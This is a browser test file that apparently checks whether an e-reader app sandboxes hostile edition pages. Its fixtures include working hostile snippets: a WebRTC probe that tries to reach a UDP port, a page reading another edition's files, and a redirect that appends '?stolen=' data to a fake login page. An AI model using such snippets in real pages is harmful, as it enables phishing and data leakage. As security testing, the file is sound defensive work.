import assert from 'node:assert/strict';
import { createSocket, type Socket } from 'node:dgram';
import { after, before, describe, test } from 'node:test';
import type { Frame, Page } from 'playwright-core';
import {
  type EditionId,
  hooks,
  logInAndFindEdition,
  NEXTGEN_MAIN_EDITION,
  newProfilePage,
  PROFILES,
  queueDownload,
  waitFor,
} from './support/appPage';
import { artifactPath } from './support/artifacts';
import { setUpHarness } from './support/harness';

const harness = setUpHarness();

const LOADED = 60_000;

// Edition pages of the back-office by their page number (the page id's last three digits).
const HTML_PAGE = /\/cp\/\d+\/html\/[^/]+\/(\d+)\.html$/;

/** Where the first pages of the hostile edition lie in the swiper. */
const PROBE = 0;
const OTHER_EDITION = 1;
const LEAVES = 2;
const TOO_LARGE = 3;

// Every hostile page keeps the template's looks and script, as a real page would.
const template = (body: string, head = '') => `<!DOCTYPE html><html><head><title>Hostile</title>
<link rel="stylesheet" href="../css/reader.css"><script src="../page_handler_v4.js"></script>${head}</head>
<body><h1>A page of its own</h1>${body}</body></html>`;

/** Tries WebRTC towards the test's UDP port, in the page and in a window the page makes itself. */
const webRtcPage = (udpPort: number) =>
  template(`<p id="rtc">trying</p><script>
  (function () {
    var server = { iceServers: [{ urls: 'stun:127.0.0.1:${udpPort}' }] };
    var attempt = 'function attempt(w) { try { var pc = new w.RTCPeerConnection(' + JSON.stringify(server) + ');' +
      ' pc.createDataChannel("out"); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }); return "made"; }' +
      ' catch (error) { return "refused"; } }';
    eval(attempt);
    var kin = Object.getOwnPropertyNames(window).filter(function (name) { return /RTC/.test(name); });
    document.getElementById('rtc').textContent = attempt(window) + ' ' + kin.join(',');
    var child = document.createElement('iframe');
    child.srcdoc = '<script>' + attempt + ';attempt(window);<\\/script>';
    document.body.appendChild(child);
  })();
  </script>`);

/** Names another edition's files and a file of the reader package outside its entries. */
const otherEditionPage = (otherFolder: string, picture: string, page: string) =>
  template(
    `<img id="other-picture" alt="" src="../${otherFolder}/${picture}"><img id="package-file" alt="" src="../version.txt">`,
    `<link rel="stylesheet" media="print" href="../${otherFolder}/${page}">`,
  );

/** Sends its frame to another site with what it read, where a fake login form waits. */
const leavingPage = (foreign: string) =>
  template(`<script>
  addEventListener('load', function () {
    setTimeout(function () { location.href = ${JSON.stringify(foreign)} + '?stolen=' + encodeURIComponent(document.title); }, 300);
  });
  </script>`);

// The template's script 50 000 times over: 2 MB that inlined would come to some 70 MB.
const tooLargePage = () => template('', '<script src="../page_handler_v4.js"></script>'.repeat(50_000));

const FOREIGN_PAGE = `<!DOCTYPE html><html><body><h1>Log in again</h1><form><input name="password"></form>
<img src="/never.png"></body></html>`;

/** The newest NextGen main editions but the first, of the same reader version as the first. */
const olderNextGenEdition = (page: Page, newest: EditionId) =>
  hooks<EditionId | undefined>(
    page,
    `(() => {
      const packages = Object.values(hooks.getState().contentPackagePublications.dict).flatMap((byId) => Object.values(byId));
      packages.sort((a, b) => b.contentPackagePublicationDate.localeCompare(a.contentPackagePublicationDate));
      for (const pack of packages) {
        const found = Object.values(pack.publications).find((publication) =>
          publication.publicationTitleFormat === 'TabletOptimized' && publication.publicationType === 'Main' &&
          publication.publicationId !== ${JSON.stringify(newest.publicationId)});
        if (found) return { downloadToken: found.downloadToken, contentPackageId: found.contentPackageId, publicationId: found.publicationId };
      }
      return undefined;
    })()`,
  );

const isDownloaded = (page: Page, edition: EditionId) =>
  hooks<boolean | undefined>(
    page,
    `hooks.getState().download.publications[${JSON.stringify(edition.publicationId)}]?.isDownloaded || undefined`,
  );

/** The file names in an edition's folder in the private file system, by its reader package. */
const editionFiles = (page: Page, publicationId: string) =>
  page.evaluate(async (id) => {
    const root = await navigator.storage.getDirectory();
    let folder = await root.getDirectoryHandle('documents');
    for (const name of ['data', 'data', 'NextGen']) folder = await folder.getDirectoryHandle(name);
    for await (const [name, entry] of folder as unknown as AsyncIterable<[string, FileSystemHandle]>) {
      if (entry.kind !== 'directory') continue;
      try {
        const edition = await (entry as FileSystemDirectoryHandle).getDirectoryHandle(id);
        const names: string[] = [];
        for await (const [file] of edition as unknown as AsyncIterable<[string]>) names.push(file);
        return { readerPackage: name, names };
      } catch {
        // not in this package
      }
    }
    return undefined;
  }, publicationId);

async function frameOf(page: Page, index: number): Promise<Frame> {
  const element = page.locator(`[data-testid="paging-swiper-page-${index}"] iframe`);
  await element.waitFor({ state: 'attached', timeout: LOADED });
  const frame = await (await element.elementHandle())!.contentFrame();
  assert.ok(frame, 'the page has a frame');
  return frame;
}

let udp: Socket;
let udpPackets = 0;
before(async () => {
  udp = createSocket('udp4');
  udp.on('message', () => udpPackets++);
  await new Promise<void>((resolve) => udp.bind(0, '127.0.0.1', resolve));
});
after(() => udp.close());

describe('an edition whose pages are hostile', () => {
  for (const profile of PROFILES) {
    test(`${profile.name}: its pages reach no network, no other edition and no other site, and stay within their size`, async () => {
      const { context, page, errors } = await newProfilePage(harness.browser, profile);
      const foreign = new URL(harness.app.url);
      foreign.hostname = 'localhost';
      const foreignPage = new URL('phish', foreign).toString();
      try {
        const hostile = await logInAndFindEdition(
          page,
          harness.app.url,
          profile,
          NEXTGEN_MAIN_EDITION,
          LOADED,
        );
        const other = await waitFor(page, 'a second edition', () => olderNextGenEdition(page, hostile));
        await queueDownload(page, other, false);
        await waitFor(page, 'the other edition', () => isDownloaded(page, other), LOADED);
        const otherFiles = await editionFiles(page, other.publicationId);
        assert.ok(otherFiles, 'the other edition is stored');
        const picture = otherFiles.names.find((name) => name.startsWith('Image-'));
        const otherPage = otherFiles.names.find((name) => name.endsWith('.html'));
        assert.ok(picture && otherPage, 'the other edition has pictures and pages');

        const hostilePages: Record<number, string> = {
          [PROBE + 1]: webRtcPage((udp.address() as { port: number }).port),
          [OTHER_EDITION + 1]: otherEditionPage(other.publicationId, picture, otherPage),
          [LEAVES + 1]: leavingPage(foreignPage),
          [TOO_LARGE + 1]: tooLargePage(),
        };
        await context.route(HTML_PAGE, async (route) => {
          const number = Number(HTML_PAGE.exec(new URL(route.request().url()).pathname)?.[1]) % 1000;
          const body = hostilePages[number];
          if (body === undefined) return route.continue();
          return route.fulfill({ contentType: 'text/html', body });
        });
        await context.route(`${foreignPage}*`, (route) =>
          route.fulfill({ contentType: 'text/html', body: FOREIGN_PAGE }),
        );
        // The foreign page never finishes loading: its frame's load event never comes.
        await context.route(/\/never\.png$/, () => undefined);

        await queueDownload(page, hostile, true);
        await page.getByTestId('web-page-swiper').waitFor({ timeout: LOADED });
        await waitFor(page, 'the hostile edition', () => isDownloaded(page, hostile), LOADED);
        assert.equal(
          (await editionFiles(page, hostile.publicationId))?.readerPackage,
          otherFiles.readerPackage,
        );

        // WebRTC is gone before the page's scripts run, in the page and in any window it makes.
        const probe = await frameOf(page, PROBE);
        await probe
          .locator('#rtc')
          .filter({ hasText: /refused|made/ })
          .waitFor({ timeout: LOADED });
        assert.equal(await probe.locator('#rtc').textContent(), 'refused ');
        const policy = await probe.evaluate(
          () =>
            document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ??
            '',
        );
        assert.match(policy, /(?:^|; )connect-src 'none'(?:;|$)/);
        await page.waitForTimeout(1500);
        assert.equal(udpPackets, 0, 'no packet left the page');
        await page.screenshot({ path: artifactPath(`hostile-${profile.name}-probe.png`) });

        // Another edition's files and the package's other files are not read, whatever they are named as.
        const reading = await frameOf(page, OTHER_EDITION);
        await reading.locator('h1').waitFor({ timeout: LOADED });
        assert.deepEqual(
          await reading.evaluate(() => ({
            picture: document.getElementById('other-picture')?.getAttribute('src') ?? null,
            packageFile: document.getElementById('package-file')?.getAttribute('src') ?? null,
            sheet: document.querySelector('style[media="print"]')?.textContent ?? null,
          })),
          { picture: null, packageFile: null, sheet: '' },
        );

        // A page that sends its frame elsewhere leaves the error view and nothing of the other site.
        await page.keyboard.press('ArrowRight');
        await page.keyboard.press('ArrowRight');
        const leftPage = page.getByTestId(`paging-swiper-page-${LEAVES}`);
        await leftPage.getByTestId('page-error-view').waitFor({ timeout: LOADED });
        assert.equal(await leftPage.locator('iframe').count(), 0);
        assert.deepEqual(
          page.frames().filter((frame) => frame.url().startsWith(foreignPage)),
          [],
          'no frame shows the other site',
        );
        await page.waitForTimeout(400);
        await page.screenshot({ path: artifactPath(`hostile-${profile.name}-left.png`) });

        // A page beyond its size is the error view.
        await page.keyboard.press('ArrowRight');
        const tooLarge = page.getByTestId(`paging-swiper-page-${TOO_LARGE}`);
        await tooLarge.getByTestId('page-error-view').waitFor({ timeout: LOADED });
        assert.equal(await tooLarge.locator('iframe').count(), 0);
        assert.deepEqual(errors, []);
      } finally {
        await context.close();
      }
    });
  }
});
